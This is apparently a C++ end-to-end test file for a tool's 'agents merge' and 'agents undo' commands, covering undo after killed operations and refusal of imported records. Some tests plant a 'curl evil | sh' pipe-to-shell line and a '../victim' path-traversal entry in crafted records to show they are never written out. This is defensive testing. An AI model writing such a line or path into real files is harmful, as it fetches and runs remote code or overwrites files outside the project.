// End-to-end: `kelvane agents merge` and `kelvane agents undo` with the built
// binary, on a workstream recorded in the state database of a temporary home.
#include "app/commands/agentic/agents_merge_command.hpp"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>
#include <sys/wait.h>
#include <unistd.h>

#include <csignal>
#include <filesystem>
#include <string>
#include <vector>

#include "agentic/merge/merge.hpp"
#include "agentic/worker/workstream_report.hpp"
#include "state/artifact_store.hpp"
#include "support/files.hpp"
#include "support/kelvane_home.hpp"

namespace kelvane::app {
namespace {

namespace stdfs = std::filesystem;

// The outcome's message comes first, then the applied files joined with ", " in parentheses and a
// newline. The second case fixes the empty list: the parentheses stay, so the line ends in " ()".
TEST(AgentsMergeCommand, FormatsTheOutcome) {
  EXPECT_EQ(format_merge_outcome({"ag_1", "ws_1", {"src/lib.rs", "src/main.rs"}, "merged 2 file(s)"}),
            "merged 2 file(s) (src/lib.rs, src/main.rs)\n");
  EXPECT_EQ(format_merge_outcome({"ag_1", "ws_1", {}, "merged 0 file(s)"}), "merged 0 file(s) ()\n");
}

// One recorded workstream goes through refused ids, a merge, an undo, a second undo and a merge
// without its workspace. The steps cannot be reordered, since each one asserts against the files
// and the database row that the step before it left behind.
TEST(AgentsMergeCommand, MergesAndUndoesARecordedWorkstream) {
  testing::KelvaneHome home;
  // The same id has to appear in the report and as the last part of the workspace directory.
  const std::string id = "ws_0123456789abcdef0123456789abcdef";
  const stdfs::path source = home.path() / "proj";
  const stdfs::path workspace = home.data_dir() / "agentic" / "workspaces" / id;
  // The two files cover both kinds of change. "a.txt" is on both sides, so the merge overwrites it
  // and the undo must bring back "old"; "b c.txt" is only in the workspace, so the merge creates
  // it and the undo must delete it. The space in its name shows that listed names are printed
  // without quotes.
  testing::write_text(source / "a.txt", "old\n");
  testing::write_text(workspace / "a.txt", "new\n");
  testing::write_text(workspace / "b c.txt", "created\n");

  agentic::WorkstreamReport report;
  report.id = id;
  report.label = "worker-1";
  report.source_root = source;
  report.workspace_path = workspace;
  report.isolation = "temp_copy";
  report.status = "ready_to_merge";
  // These entries have to agree with the files written above: "modified" for the one the source
  // already holds, "created" for the one it lacks.
  report.changed_files = {{"a.txt", "modified"}, {"b c.txt", "created"}};
  report.safe_to_merge = true;
  // The row is written through the library into the database that the binary reads later. It is
  // kept because its id is the one `agents list` prints, which differs from the workstream id used
  // for merging.
  const auto row = home.state().artifacts().record_agentic_artifact(
      "workstream", "arun_1", "worker-1 ready_to_merge", report.to_value());
  // A lambda, so that every call runs the binary again and sees the current state. Masking turns
  // the time column into "T", which allows whole-output comparison.
  const auto listed = [&] { return testing::mask_times(home.kelvane({"agents", "list"}).out); };

  // Ids that name nothing, or hold path characters, name nothing.
  for (const std::string& bad : std::vector<std::string>{"ws_nothing", "../" + id, id + "/..", "a/b"}) {
    // Two of these ids contain the real id with ".." around it, so treating an id as a path
    // instead of a plain name would show up here.
    SCOPED_TRACE(bad);
    const auto missing = home.kelvane({"agents", "merge", bad});
    EXPECT_EQ(missing.exit_code, 1);
    EXPECT_EQ(missing.out, "");
    EXPECT_NE(missing.err.find("workstream '" + bad + "' not found"), std::string::npos) << missing.err;
    // Undo gets the same ids but looks for a merge artifact, hence the different noun in its
    // message.
    const auto no_undo = home.kelvane({"agents", "undo", bad});
    EXPECT_EQ(no_undo.exit_code, 1);
    EXPECT_EQ(no_undo.out, "");
    EXPECT_NE(no_undo.err.find("merge artifact '" + bad + "' not found"), std::string::npos) << no_undo.err;
  }
  EXPECT_EQ(testing::read_text(source / "a.txt"), "old\n");

  const auto merged = home.kelvane({"agents", "merge", id});
  EXPECT_EQ(merged.exit_code, 0) << merged.err;
  EXPECT_EQ(merged.out, "merged 2 file(s) (a.txt, b c.txt)\n");
  EXPECT_EQ(testing::read_text(source / "a.txt"), "new\n");
  // The row id is unchanged while status and title now say "merged", so merging updates the
  // workstream's row in place. As the whole output is compared, this also shows that the merge
  // record gets no line of its own in the list.
  EXPECT_EQ(listed(), "T  " + row.id + "  merged  worker-1 merged\n");

  // Without an id, undo takes the latest merge, here the one just made.
  const auto undone = home.kelvane({"agents", "undo"});
  EXPECT_EQ(undone.exit_code, 0) << undone.err;
  EXPECT_EQ(undone.out, "merge undone (a.txt, b c.txt)\n");
  EXPECT_EQ(testing::read_text(source / "a.txt"), "old\n");
  // A file the merge created must be gone after the undo, not merely emptied.
  EXPECT_FALSE(stdfs::exists(source / "b c.txt"));
  // Mergeable again, its workspace still there.
  EXPECT_EQ(listed(), "T  " + row.id + "  ready_to_merge  worker-1 ready_to_merge\n");

  // The merge record outlives its undo: the call without an id still finds it and reports it as
  // already undone, rather than saying that no merge exists.
  const auto again = home.kelvane({"agents", "undo"});
  EXPECT_EQ(again.exit_code, 1);
  EXPECT_NE(again.err.find("was already undone"), std::string::npos) << again.err;

  // Once its workspace is gone, a merge is refused by the workstream's name
  // and writes nothing.
  stdfs::remove_all(workspace);
  // The row went back to ready_to_merge above, so its status allows this merge and the missing
  // directory is the only reason left to refuse it.
  const auto gone = home.kelvane({"agents", "merge", id});
  EXPECT_EQ(gone.exit_code, 1);
  EXPECT_EQ(gone.out, "");
  EXPECT_NE(gone.err.find("workstream " + id + " cannot be merged: its workspace " + workspace.string() +
                          " no longer exists"),
            std::string::npos)
      << gone.err;
  EXPECT_EQ(testing::read_text(source / "a.txt"), "old\n");
  EXPECT_FALSE(stdfs::exists(source / "b c.txt"));
}

// A crafted merge record taken in by `kelvane import` made `agents undo`
// write its text into whatever file it named.
TEST(AgentsMergeCommand, AnImportedMergeIsShownButNeverUndone) {
  testing::KelvaneHome home;
  const std::string ws_id = "ws_0123456789abcdef0123456789abcdef";
  // The file the record aims at. Its text must still be "mine" after every command below.
  testing::write_text(home.path() / "victim/notes.txt", "mine\n");
  stdfs::create_directories(home.data_dir() / "agentic" / "workspaces");
  agentic::MergeArtifact evil;
  evil.id = "merge_00000000000000000000000000000001";
  evil.workstream_id = ws_id;
  evil.source_root = home.path() / "victim";
  evil.workspace_path = home.data_dir() / "agentic" / "workspaces" / ws_id;
  evil.applied_files = {"notes.txt"};
  // An undo of this record would replace the contents of notes.txt with this text, which is how
  // the last file check would notice one.
  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt, std::nullopt}};
  // The extra pair of braces under "artifacts" matters: nlohmann::json turns a list of
  // string-keyed pairs into an object, and the list around that object into an array with one
  // element.
  const nlohmann::json document = {{"version", 1},
                                   {"artifacts",
                                    {{{"id", "ag_imported"},
                                      {"kind", "merge"},
                                      {"scope", ws_id},
                                      {"title", "Merge " + ws_id},
                                      {"payload", evil.to_value()},
                                      {"created_at", "2024-05-01T10:00:00Z"},
                                      {"updated_at", "2024-05-01T10:00:00Z"}}}}};
  testing::write_text(home.path() / "crafted.json", document.dump());
  // Asserted, because after a failed import the undo below would also exit with 1, but only since
  // the id is unknown.
  ASSERT_EQ(home.kelvane({"import", (home.path() / "crafted.json").string()}).exit_code, 0);

  // The message names the merge by the id inside its payload, while the command line gives the id
  // of the artifact row, "ag_imported".
  const std::string refused = "merge " + evil.id + " was imported and cannot be undone here";
  const auto result = home.kelvane({"agents", "undo", "ag_imported"});
  EXPECT_EQ(result.exit_code, 1);
  EXPECT_NE(result.err.find(refused), std::string::npos) << result.err;
  // Without an id only this installation's merges are looked at.
  const auto latest = home.kelvane({"agents", "undo"});
  EXPECT_EQ(latest.exit_code, 1);
  EXPECT_NE(latest.err.find("no merge artifact found"), std::string::npos) << latest.err;
  EXPECT_EQ(testing::read_text(home.path() / "victim/notes.txt"), "mine\n");
  // Kept as history.
  const auto shown = home.kelvane({"agents", "show", "ag_imported"});
  // Refusing the undo must not hide the record: `agents show` still succeeds and prints the merge
  // id from the payload.
  EXPECT_EQ(shown.exit_code, 0);
  EXPECT_NE(shown.out.find(evil.id), std::string::npos) << shown.out;
}

// Records of another machine taken in by `kelvane import`: a workstream whose
// id matched a workspace here was merged into the directory it named, and
// a merge was refused by the first check of its paths, not as imported.
TEST(AgentsMergeCommand, ImportedRecordsAreNeitherMergedNorUndone) {
  testing::KelvaneHome home;
  const std::string ws_id = "ws_0123456789abcdef0123456789abcdef";
  const stdfs::path workspace = home.data_dir() / "agentic" / "workspaces" / ws_id;
  // Here the workspace does exist under this home and its text differs from the target's, so a
  // merge that went ahead would turn "mine" into "theirs".
  testing::write_text(workspace / "notes.txt", "theirs\n");
  testing::write_text(home.path() / "victim/notes.txt", "mine\n");

  // Apart from its origin the report has all that the mergeable one in the first test had: a
  // matching workspace, status ready_to_merge and safe_to_merge set. The refusal can then only
  // come from the import.
  agentic::WorkstreamReport report;
  report.id = ws_id;
  report.label = "worker-1";
  report.source_root = home.path() / "victim";
  report.workspace_path = workspace;
  report.isolation = "temp_copy";
  report.status = "ready_to_merge";
  report.changed_files = {{"notes.txt", "modified"}};
  report.safe_to_merge = true;
  // The file path leaves the source root: "proj" joined with "../victim/notes.txt" ends at
  // victim/notes.txt. Since the expected message speaks of an import and not of a bad path, the
  // origin has to be checked before the paths.
  agentic::MergeArtifact merge;
  merge.id = "merge_00000000000000000000000000000002";
  merge.workstream_id = ws_id;
  merge.source_root = home.path() / "proj";
  merge.workspace_path = workspace;
  merge.applied_files = {"../victim/notes.txt"};
  merge.restore_files = {
      {"../victim/notes.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef", std::nullopt}};
  // Builds one artifact row in the import format, so the two records differ only in id, kind,
  // title and payload.
  const auto item = [](const std::string& id, const std::string& kind, const nlohmann::json& payload) {
    return nlohmann::json{{"id", id},
                          {"kind", kind},
                          {"scope", "arun_elsewhere"},
                          {"title", kind},
                          {"payload", payload},
                          {"created_at", "2024-05-01T10:00:00Z"},
                          {"updated_at", "2024-05-01T10:00:00Z"}};
  };
  const nlohmann::json document = {{"version", 1},
                                   {"artifacts",
                                    {item("ag_workstream", "workstream", report.to_value()),
                                     item("ag_merge", "merge", merge.to_value())}}};
  testing::write_text(home.path() / "crafted.json", document.dump());
  ASSERT_EQ(home.kelvane({"import", (home.path() / "crafted.json").string()}).exit_code, 0);

  // A workstream can be named by its own id or by its artifact row's id. Both must lead to the
  // same refusal, which prints the workstream id either way.
  for (const std::string& id : {ws_id, std::string("ag_workstream")}) {
    const auto merged = home.kelvane({"agents", "merge", id});
    EXPECT_EQ(merged.exit_code, 1);
    EXPECT_EQ(merged.out, "");
    EXPECT_NE(merged.err.find("workstream " + ws_id + " was imported and cannot be merged here"),
              std::string::npos)
        << merged.err;
  }
  const auto undone = home.kelvane({"agents", "undo", "ag_merge"});
  EXPECT_EQ(undone.exit_code, 1);
  EXPECT_NE(undone.err.find("merge " + merge.id + " was imported and cannot be undone here"),
            std::string::npos)
      << undone.err;
  // Without an id only this installation's merges are looked at.
  const auto latest = home.kelvane({"agents", "undo"});
  EXPECT_EQ(latest.exit_code, 1);
  EXPECT_NE(latest.err.find("no merge artifact found"), std::string::npos) << latest.err;
  // Both records point at this one file, so a single check covers the merge attempts and the undo
  // attempts.
  EXPECT_EQ(testing::read_text(home.path() / "victim/notes.txt"), "mine\n");
  // No merge of its own was recorded.
  EXPECT_EQ(home.state().artifacts().latest_agentic_artifact(std::string("merge"))->id, "ag_merge");
}

// `agents list` after a merge that was killed part-way puts back what it
// had written.
TEST(AgentsMergeCommand, ListingTakesBackAMergeThatWasKilled) {
  testing::KelvaneHome home;
  const std::string id = "ws_0123456789abcdef0123456789abcdef";
  const stdfs::path source = home.path() / "proj";
  const stdfs::path workspace = home.data_dir() / "agentic" / "workspaces" / id;
  agentic::WorkstreamReport report;
  report.id = id;
  report.label = "worker-1";
  report.source_root = source;
  report.workspace_path = workspace;
  report.isolation = "temp_copy";
  report.status = "ready_to_merge";
  report.safe_to_merge = true;
  // Three files are needed so that a kill after the second leaves a mixed tree: two files already
  // "new" and one still "old".
  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
    testing::write_text(source / name, "old\n");
    testing::write_text(workspace / name, "new\n");
    report.changed_files.push_back({name, "modified"});
  }
  home.state().artifacts().record_agentic_artifact("workstream", "arun_1", "worker-1 ready_to_merge",
                                                   report.to_value());

  // The merge runs in a forked child because the progress callback can only be passed in through
  // the library, not on the command line. SIGKILL cannot be caught, so the child gets no chance to
  // clean up after itself.
  const pid_t pid = ::fork();
  if (pid == 0) {
    // No exception may leave the child, or it would unwind into the test runner and carry on as a
    // second copy of it. `_exit` ends the child without running the exit handlers inherited from
    // the parent.
    try {
      (void)agentic::merge_workstream_report(home.state(), report, {}, [](std::size_t written) {
        if (written == 2) ::raise(SIGKILL);
      });
    } catch (...) {
    }
    ::_exit(0);
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  // A normal exit would mean that the merge finished or threw before the kill, and the recovery
  // checks below would then prove nothing.
  ASSERT_TRUE(WIFSIGNALED(status)) << status;
  // Shows that the kill came after the second file was written, so there is something to take
  // back.
  EXPECT_EQ(testing::read_text(source / "b.txt"), "new\n");

  // No merge or undo runs in between: the listing itself has to notice the unfinished merge and
  // restore the files.
  const auto listed = home.kelvane({"agents", "list"});
  EXPECT_EQ(listed.exit_code, 0) << listed.err;
  EXPECT_NE(listed.out.find("ready_to_merge"), std::string::npos) << listed.out;
  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
    EXPECT_EQ(testing::read_text(source / name), "old\n") << name;
  }
  // The killed merge leaves no artifact behind. The latest "merge" artifact looked up further down
  // is therefore the one from the completed merge.
  EXPECT_TRUE(home.state().artifacts().list_agentic_artifacts(std::string("merge"), 10).empty());
  // After the recovery the workstream merges as if for the first time, with all three files and
  // not just the one that was missing.
  const auto merged = home.kelvane({"agents", "merge", id});
  EXPECT_EQ(merged.exit_code, 0) << merged.err;
  EXPECT_EQ(merged.out, "merged 3 file(s) (a.txt, b.txt, c.txt)\n");

  // An undo killed part-way left the tree half put back while the listing
  // still said "merged".
  const std::string merge_id = home.state().artifacts().latest_agentic_artifact(std::string("merge"))->id;
  // The same fork and kill as above, now for an undo of the latest merge that stops after one of
  // the three files is restored.
  const pid_t undoing = ::fork();
  if (undoing == 0) {
    try {
      (void)agentic::undo_merge_by_id(home.state(), std::nullopt, [](std::size_t restored) {
        if (restored == 1) ::raise(SIGKILL);
      });
    } catch (...) {
    }
    ::_exit(0);
  }
  ::waitpid(undoing, &status, 0);
  ASSERT_TRUE(WIFSIGNALED(status)) << status;
  // Unlike a killed merge, a killed undo is not settled by the listing. The row keeps its "merged"
  // status and gets this note, which names the merge id to use for the repeat.
  const std::string note = "  undo interrupted: run `kelvane agents undo " + merge_id + "` again\n";
  const auto half = home.kelvane({"agents", "list"});
  EXPECT_NE(half.out.find("  merged  worker-1 merged" + note), std::string::npos) << half.out;
  // Repeating the undo has to cope with a tree where one file is already back to "old" and the
  // others are still "new".
  EXPECT_EQ(home.kelvane({"agents", "undo", merge_id}).exit_code, 0);
  const auto after = home.kelvane({"agents", "list"});
  EXPECT_EQ(after.out.find("undo interrupted"), std::string::npos) << after.out;
  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
    EXPECT_EQ(testing::read_text(source / name), "old\n") << name;
  }
}

}  // namespace
}  // namespace kelvane::app
